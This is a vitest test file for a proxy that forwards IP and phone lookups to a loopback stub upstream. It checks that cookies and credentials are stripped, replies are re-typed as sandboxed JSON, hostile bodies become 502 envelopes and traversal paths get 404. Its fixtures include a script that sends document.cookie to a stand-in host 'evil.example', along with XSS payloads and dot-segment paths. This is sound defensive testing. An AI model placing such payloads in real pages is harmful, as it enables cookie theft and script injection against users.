// Forwarding of the two lookup services to a loopback stand-in upstream.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import http from 'node:http';
import { startTestServer, type TestServer } from './test-support';

interface Seen {
  method: string;
  url: string;
  headers: http.IncomingHttpHeaders;
}

/** What someone on the path to the service might answer instead of its JSON. */
const hostileReplies: Record<string, { type: string; body: string | Buffer }> = {
  html: { type: 'text/html; charset=utf-8', body: '<!doctype html><script>fetch("//evil.example/?" + document.cookie)</script>' },
  jsonp: { type: 'application/javascript', body: 'callback({"status":"0","data":[]})' },
  script: { type: 'application/json', body: 'alert(document.domain)' },
  broken: { type: 'application/json', body: '{"status":"0","data":[' },
  'html-in-json': { type: 'text/html', body: '{"status":"0","data":[{"location":"<img src=x onerror=alert(1)>"}]}' },
  gbk: { type: 'application/json; charset=GBK', body: Buffer.from([0x7b, 0x22, 0x61, 0x22, 0x3a, 0x22, 0xd6, 0xd0, 0x22, 0x7d]) },
  'bad-utf8': { type: 'application/json', body: Buffer.from([0x7b, 0x22, 0x61, 0x22, 0x3a, 0x22, 0xff, 0x22, 0x7d]) },
};

let upstream: http.Server;
let upstreamUrl: string;
let seen: Seen[] = [];
let server: TestServer;

beforeAll(async () => {
  upstream = http.createServer((req, res) => {
    // Recorded before any branch, so a request counts whichever answer it gets.
    seen.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers });
    if (req.url?.includes('hang')) return;
    if (req.url?.includes('fail')) {
      res.writeHead(500, { 'content-type': 'text/plain' }).end('upstream broke');
      return;
    }
    // The value of "query" picks a prepared bad reply: "?query=html" gives the HTML page. A
    // missing or unlisted value, such as an IP address, falls through to the normal answer. The
    // base address only serves to parse a URL that has no host.
    const hostile = hostileReplies[new URL(req.url ?? '/', 'http://stub').searchParams.get('query') ?? ''];
    if (hostile) {
      res.writeHead(200, { 'content-type': hostile.type }).end(hostile.body);
      return;
    }
    // The normal answer is JSON labelled as HTML, with a cookie and a header of its own, so that
    // the tests can check that none of the three reaches the client.
    res
      .writeHead(200, { 'content-type': 'text/html;charset=UTF-8', 'set-cookie': 'BAIDUID=1; domain=.baidu.com', 'x-upstream': 'yes' })
      .end(JSON.stringify({ status: '0', data: [{ location: '测试地址' }] }));
  });
  // Port 0 lets the system choose a free port, which can be read only once the server is
  // listening.
  await new Promise<void>((resolve) => upstream.listen(0, '127.0.0.1', resolve));
  upstreamUrl = `http://127.0.0.1:${(upstream.address() as { port: number }).port}`;
  // One address ends without a slash and the other with one. Both forms must work: the phone test
  // expects "/phonearea.php" with a single slash.
  server = await startTestServer({ IP_LOOKUP_UPSTREAM: upstreamUrl, PHONE_LOOKUP_UPSTREAM: `${upstreamUrl}/` });
});
afterAll(async () => {
  await server.close();
  // close() waits for open connections to end, so those still held open are cut first.
  upstream.closeAllConnections();
  await new Promise((resolve) => upstream.close(resolve));
});
beforeEach(() => {
  seen = [];
});

/**
 * Sends the path exactly as written. fetch would resolve ".." and "%2e%2e" before sending, and
 * those rows of the table below would never reach the server in that form.
 */
function rawRequest(method: string, path: string, headers: Record<string, string> = {}): Promise<{ status: number; headers: http.IncomingHttpHeaders; body: string }> {
  const { hostname, port } = new URL(server.url);
  return new Promise((resolve, reject) => {
    const req = http.request({ host: hostname, port, method, path, headers }, (res) => {
      let body = '';
      // Decodes across chunk borders, so a Chinese character split between two chunks stays whole.
      res.setEncoding('utf8');
      res.on('data', (chunk) => (body += chunk));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body }));
    });
    req.on('error', reject);
    req.end();
  });
}

describe('lookup forwarding', () => {
  it('passes a GET on with its query unchanged, without credentials, and drops the service\'s cookies', async () => {
    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=1.2.3.4&co=&resource_id=6006&oe=utf8', {
      cookie: 'session=secret',
      authorization: 'Bearer secret',
      referer: 'http://127.0.0.1/#/ip-source',
    });
    expect(reply.status).toBe(200);
    expect(JSON.parse(reply.body)).toEqual({ status: '0', data: [{ location: '测试地址' }] });
    // The service calls its JSON a page; it goes out as data that no browser renders or runs.
    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
    expect(reply.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
    expect(reply.headers['cache-control']).toBe('no-store');
    expect(reply.headers['set-cookie']).toBeUndefined();
    expect(reply.headers['x-upstream']).toBeUndefined();
    expect(seen).toHaveLength(1);
    // The prefix "/lookup/ip" is gone and the rest is the same text, including the empty "co=" and
    // the order of the parameters.
    expect(seen[0].url).toBe('/api.php?query=1.2.3.4&co=&resource_id=6006&oe=utf8');
    expect(seen[0].headers.cookie).toBeUndefined();
    expect(seen[0].headers.authorization).toBeUndefined();
    expect(seen[0].headers.referer).toBeUndefined();
  });

  it('forwards the phone path to its own upstream path', async () => {
    expect((await rawRequest('GET', '/lookup/phone/phonearea.php?number=13800138000')).status).toBe(200);
    expect(seen.map((s) => s.url)).toEqual(['/phonearea.php?number=13800138000']);
  });

  it('answers a service error with a 502 envelope, not the service\'s own body', async () => {
    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=fail');
    expect(reply.status).toBe(502);
    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
    // The code in the envelope repeats the HTTP status, so a client that reads only the body sees
    // the failure too.
    expect(JSON.parse(reply.body)).toMatchObject({ code: 502, data: null });
    expect(reply.body).not.toContain('upstream broke');
  });

  // The first two bodies are no JSON and are not labelled as such; "script" claims to be JSON but
  // does not parse, "broken" stops in the middle, and "bad-utf8" contains the byte 0xff, which
  // never occurs in UTF-8.
  it.each(['html', 'jsonp', 'script', 'broken', 'bad-utf8'])('answers a %s reply of the service with a 502 envelope that carries none of it', async (query) => {
    const reply = await rawRequest('GET', `/lookup/ip/api.php?query=${query}`);
    expect(reply.status).toBe(502);
    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
    expect(reply.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
    const envelope = JSON.parse(reply.body) as { code: number; msg: string; data: unknown };
    // An exact match on a fixed message, so no fragment of the service's reply can have slipped
    // into the envelope.
    expect(envelope).toEqual({ code: 502, msg: '查询服务应答无效', data: null });
  });

  // Here the service's label is wrong but its body is valid JSON, so the reply is accepted; what
  // matters is the type it is sent out with.
  it('sends JSON again as parsed, so markup inside it stays a JSON string', async () => {
    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=html-in-json');
    expect(reply.status).toBe(200);
    expect(reply.headers['content-type']).toBe('application/json; charset=utf-8');
    expect(JSON.parse(reply.body)).toEqual({ status: '0', data: [{ location: '<img src=x onerror=alert(1)>' }] });
  });

  it('decodes the charset the service names and answers in UTF-8', async () => {
    const reply = await rawRequest('GET', '/lookup/ip/api.php?query=gbk');
    // The bytes d6 d0 are "中" in GBK but invalid as UTF-8, so the right character appears only if
    // the charset in the service's header was followed.
    expect([reply.status, JSON.parse(reply.body)]).toEqual([200, { a: '中' }]);
  });

  // A known path with a method other than GET gives 405, HEAD included. Everything else gives 404:
  // the other service's file, an additional segment, dot segments plain or encoded, different
  // letter case, and the bare prefix.
  it.each([
    ['POST', '/lookup/ip/api.php?query=1', 405],
    ['PUT', '/lookup/phone/phonearea.php?number=1', 405],
    ['HEAD', '/lookup/ip/api.php?query=1', 405],
    ['GET', '/lookup/ip/phonearea.php?number=1', 404],
    ['GET', '/lookup/phone/api.php?query=1', 404],
    ['GET', '/lookup/ip/api.php/x?query=1', 404],
    ['GET', '/lookup/ip/%2e%2e/phonearea.php?number=1', 404],
    ['GET', '/lookup/ip/../phonearea.php?number=1', 404],
    ['GET', '/lookup/ip/API.PHP?query=1', 404],
    ['GET', '/lookup/ip', 404],
  ])('answers %s %s with %i and forwards nothing', async (method, path, status) => {
    expect((await rawRequest(method, path)).status).toBe(status);
    // The status alone would not show whether the service had been asked before the refusal.
    expect(seen).toEqual([]);
  });

  it('answers 502 when the service cannot be reached', async () => {
    // Port 1 on the loopback address normally has no listener, so the connection is refused at
    // once and the test need not wait for a timeout. The setting is read from this server's own
    // configuration, hence a second server.
    const down = await startTestServer({ IP_LOOKUP_UPSTREAM: 'http://127.0.0.1:1' });
    try {
      const response = await fetch(`${down.url}/lookup/ip/api.php?query=1.1.1.1`);
      expect(response.status).toBe(502);
      expect(await response.json()).toMatchObject({ code: 502, data: null });
    } finally {
      await down.close();
    }
  });
});
